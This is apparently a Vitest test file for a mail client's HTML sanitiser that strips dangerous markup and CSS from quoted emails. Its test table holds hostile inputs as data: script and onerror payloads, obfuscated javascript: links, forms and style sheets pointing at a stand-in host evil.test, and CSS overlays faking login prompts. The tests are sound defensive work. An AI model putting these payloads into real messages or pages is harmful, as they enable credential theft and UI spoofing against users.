import { describe, expect, it, vi } from 'vitest';
import { cleanQuoteHtml, declarationAllowed } from './cleanQuote';

function parse(html: string): HTMLElement {
  const doc = document.implementation.createHTMLDocument('');
  doc.body.innerHTML = html;
  return doc.body;
}

// Every declaration left on every element, as "property: value".
function declarations(html: string): string[] {
  return Array.from(parse(html).querySelectorAll<HTMLElement>('[style]')).flatMap((element) =>
    Array.from(element.style, (name) => `${name}: ${element.style.getPropertyValue(name)}`),
  );
}

// What a mail tries in order to reach the app around the quote. `gone` must not be in the output.
const ESCAPES: [name: string, html: string, gone: string[]][] = [
  ['a style element', '<style>body::after{content:"Session expired"}</style><p>a</p>', ['style', 'Session']],
  ['a style closed as </style/>', '<style>.email-row{display:none}</style/><p>a</p>', ['style', 'email-row']],
  ['a style closed with junk in its end tag', '<style>.x{}</style x><p>a</p>', ['style', '.x']],
  ['an unclosed style', '<p>a</p><style>body{background:url(https://evil.test/s?A)}', ['style', 'evil.test']],
  ['a style in the head', '<html><head><style>body{color:red}</style></head><body><p>a</p></body></html>', ['style']],
  ['a style inside svg', '<svg><style>body{color:red}</style></svg><p>a</p>', ['style', 'svg']],
  ['a style sheet link', '<link rel="stylesheet" href="https://evil.test/x.css"><p>a</p>', ['link', 'evil.test']],
  ['a script', '<p>a</p><script>parent.steal()</script>', ['script', 'steal']],
  ['an event handler', '<img src="data:image/png;base64,AA==" onerror="steal()">', ['onerror', 'steal']],
  ['a refresh', '<meta http-equiv="refresh" content="0;url=velmora://localhost/"><p>a</p>', ['meta', 'refresh']],
  ['a base address', '<base href="https://evil.test/"><p>a</p>', ['base', 'evil.test']],
  ['a dialog', '<dialog open>Sign in again</dialog>', ['dialog']],
  ['a form', '<form action="https://evil.test/"><input name="password"></form>', ['form', 'input', 'evil.test']],
  ['remote media', '<video autoplay src="https://evil.test/v.mp4"></video>', ['video', 'evil.test']],
  ['a fixed position', '<div style="position:fixed;inset:0">x</div>', ['fixed', 'inset']],
  ['an absolute position', '<div style="position: absolute; top: 0; left: 0">x</div>', ['absolute', 'top', 'left']],
  ['a sticky position', '<div style="position:sticky">x</div>', ['sticky']],
  ['a stacking order', '<div style="z-index:2147483647">x</div>', ['z-index']],
  ['a negative margin', '<div style="margin-top:-400px">x</div>', ['margin-top', '-400']],
  ['a negative margin in a shorthand', '<div style="margin:-1em 0 0 -2em">x</div>', ['-1em', '-2em']],
  ['a margin computed', '<div style="margin-left:calc(0px - 100vw)">x</div>', ['calc', '100vw']],
  ['a transform', '<div style="transform:translate(-50vw,-50vh)">x</div>', ['transform', 'translate']],
  ['a filter', '<div style="filter:blur(4px)">x</div>', ['filter']],
  ['a clip path', '<div style="clip-path:inset(0)">x</div>', ['clip-path']],
  ['generated content', '<div style="content:\'x\'">x</div>', ['content']],
  ['a value taken from a custom property', '<div style="--p:fixed;position:var(--p)">x</div>', ['var(', '--p']],
  ['a class the app styles', '<div class="email-row__sender modal is-active">x</div>', ['class', 'modal']],
  ['an id the app looks up', '<div id="mb-wrap" name="x">x</div>', ['id=', 'mb-wrap', 'name=']],
  [
    'data and ARIA attributes',
    '<div data-testid="email-frame" role="dialog" aria-modal="true">x</div>',
    ['data-', 'role', 'aria'],
  ],
  [
    'focus and editing attributes',
    '<div tabindex="1" autofocus accesskey="s" contenteditable="false">x</div>',
    ['tabindex', 'autofocus', 'accesskey', 'contenteditable'],
  ],
  [
    'an image map tied to a name',
    '<img src="data:image/gif;base64,R0lGOD==" usemap="#hx-map"><map name="hx-map"></map>',
    ['usemap', 'hx-map'],
  ],
  ['an image through srcset', '<img srcset="https://evil.test/t.png 1x">', ['srcset', 'evil.test']],
  [
    'an image with a relative address',
    '<img src="/img/logotype.svg"><img src="//evil.test/t.png">',
    ['logotype', 'evil.test'],
  ],
  ['a background from plain http', '<td style="background-image:url(http://evil.test/t.png)">x</td>', ['evil.test']],
  [
    'an image set',
    '<div style="background-image:image-set(&quot;https://evil.test/t.png&quot; 1x)">x</div>',
    ['evil.test'],
  ],
  ['a relative link', '<a href="/settings/security">x</a>', ['href']],
  ['a script link', '<a href="java&#x09;script:alert(1)">x</a>', ['href', 'script']],
];

describe('cleanQuoteHtml', () => {
  it.each(ESCAPES)('takes out %s', (_name, html, gone) => {
    const output = cleanQuoteHtml(html);
    for (const text of gone) expect(output.toLowerCase()).not.toContain(text.toLowerCase());
    // What comes out is what goes in when it is cleaned again.
    expect(cleanQuoteHtml(output)).toBe(output);
  });

  it('keeps the look: colours, fonts, alignment, tables, borders and inline images', () => {
    const body = parse(
      cleanQuoteHtml(
        '<table bgcolor="#ffeecc" align="center" width="600" cellpadding="4" border="0"><tr>' +
          '<td valign="top" style="color:#cc0000;font-family:Georgia, serif;font-size:18px;text-align:right;padding:8px;border:1px solid #ccc;background-color:#fafafa;margin:0 auto">' +
          '<font color="blue" face="Arial" size="3"><b>Bold</b> <i>it</i> <u>u</u></font>' +
          '<img src="data:image/png;base64,iVBORw0KGgo=" width="10" height="12" alt="dot"></td></tr></table>' +
          '<p style="position:relative">kept in place</p><blockquote cite="https://a.test/">q</blockquote>' +
          '<ul><li>one</li></ul><a href="https://example.test/a?b=1">link</a> <a href="mailto:ada@corvane.test">mail</a>',
      ),
    );
    const table = body.querySelector('table')!;
    expect([table.getAttribute('bgcolor'), table.getAttribute('align'), table.getAttribute('width')]).toEqual([
      '#ffeecc',
      'center',
      '600',
    ]);
    const cell = body.querySelector('td')!;
    expect(cell.getAttribute('valign')).toBe('top');
    expect(cell.style.color).toBe('rgb(204, 0, 0)');
    expect(cell.style.fontFamily).toBe('Georgia, serif');
    expect(cell.style.fontSize).toBe('18px');
    expect(cell.style.textAlign).toBe('right');
    expect(cell.style.padding).toBe('8px');
    expect(cell.style.borderTopStyle).toBe('solid');
    expect(cell.style.backgroundColor).toBe('rgb(250, 250, 250)');
    expect(cell.style.marginLeft).toBe('auto');
    const font = body.querySelector('font')!;
    expect([font.getAttribute('color'), font.getAttribute('face'), font.getAttribute('size')]).toEqual([
      'blue',
      'Arial',
      '3',
    ]);
    expect(body.querySelectorAll('b, i, u, ul li, blockquote')).toHaveLength(5);
    expect(body.querySelector('img')?.getAttribute('src')).toBe('data:image/png;base64,iVBORw0KGgo=');
    expect(body.querySelector('img')?.getAttribute('alt')).toBe('dot');
    expect(body.querySelector('p')?.style.position).toBe('relative');
    expect(Array.from(body.querySelectorAll('a'), (a) => a.getAttribute('href'))).toEqual([
      'https://example.test/a?b=1',
      'mailto:ada@corvane.test',
    ]);
  });

  it('keeps what a style attribute allows beside what it must lose', () => {
    const output = cleanQuoteHtml(
      '<div style="position:fixed;z-index:9;color:#333;margin:-10px 0 4px;transform:rotate(1deg);font-weight:bold">x</div>',
    );
    expect(declarations(output).sort()).toEqual([
      'color: rgb(51, 51, 51)',
      'font-weight: bold',
      'margin-bottom: 4px',
      'margin-left: 0px',
      'margin-right: 0px',
    ]);
  });

  it.each([
    ['allowed', true, ['https://img.test/a.png', 'cid:part1', 'data:image/gif;base64,R0lGOD==']],
    ['not allowed', false, ['cid:part1', 'data:image/gif;base64,R0lGOD==']],
  ])('remote images %s: only those load', (_what, remoteImages, sources) => {
    const output = cleanQuoteHtml(
      '<img src="https://img.test/a.png"><img src="cid:part1"><img src="data:image/gif;base64,R0lGOD==">' +
        '<div style="background-image:url(https://img.test/bg.png)">x</div>',
      { remoteImages },
    );
    const body = parse(output);
    expect(Array.from(body.querySelectorAll('img[src]'), (img) => img.getAttribute('src'))).toEqual(sources);
    expect(output.includes('img.test/bg.png')).toBe(remoteImages);
  });

  it('keeps only the classes it is told to keep', () => {
    const html = '<div class="compose-signature email-row">s</div><blockquote class="email-quote x">q</blockquote>';
    expect(cleanQuoteHtml(html)).toBe('<div>s</div><blockquote>q</blockquote>');
    expect(cleanQuoteHtml(html, { keepClasses: ['compose-signature', 'email-quote'] })).toBe(
      '<div class="compose-signature">s</div><blockquote class="email-quote">q</blockquote>',
    );
  });

  it('gives empty text for empty input and for input it cannot read', () => {
    const log = vi.spyOn(console, 'error').mockImplementation(() => {});
    expect(cleanQuoteHtml('')).toBe('');
    const unreadable = {
      toString(): string {
        throw new Error('unreadable');
      },
    };
    expect(cleanQuoteHtml(unreadable as unknown as string)).toBe('');
    expect(log).toHaveBeenCalledTimes(1);
    expect(log.mock.calls[0]?.[0]).toMatch(/^velmora: could not clean a quoted message/);
    log.mockRestore();
  });
});

describe('declarationAllowed', () => {
  it.each([
    ['position', 'static', true],
    ['position', 'relative', true],
    ['position', 'fixed', false],
    ['position', 'absolute', false],
    ['position', 'sticky', false],
    ['position', 'var(--p)', false],
    ['z-index', '1', false],
    ['inset-block-start', '0px', false],
    ['margin-top', '0px', true],
    ['margin-top', '12px', true],
    ['margin-top', '1.5em', true],
    ['margin-left', 'auto', true],
    ['margin-left', '10%', true],
    ['margin-top', '-1px', false],
    ['margin-top', 'calc(10px - 20px)', false],
    ['margin-inline-start', '-2em', false],
    ['transform', 'none', false],
    ['translate', '10px', false],
    ['offset-path', 'path("M0 0")', false],
    ['mask-image', 'none', false],
    ['content', 'none', false],
    ['--anything', 'red', false],
    ['color', 'var(--color-foreground)', false],
    ['color', 'rgb(1, 2, 3)', true],
    ['background-image', 'url("data:image/png;base64,AA==")', true],
    ['background-image', 'url("https://img.test/a.png")', true],
    ['background-image', 'url(javascript:alert(1))', false],
    ['background-image', 'url("/img/logotype.svg")', false],
    ['list-style-image', 'url("http://img.test/a.png")', false],
    ['background-image', '-webkit-image-set(url("data:image/png;base64,AA==") 1x)', false],
  ])('%s: %s → %s', (name, value, allowed) => {
    expect(declarationAllowed(name, value, true)).toBe(allowed);
  });

  it('refuses a remote background when remote images are not allowed', () => {
    expect(declarationAllowed('background-image', 'url("https://img.test/a.png")', false)).toBe(false);
    expect(declarationAllowed('background-image', 'url("data:image/png;base64,AA==")', false)).toBe(true);
  });
});
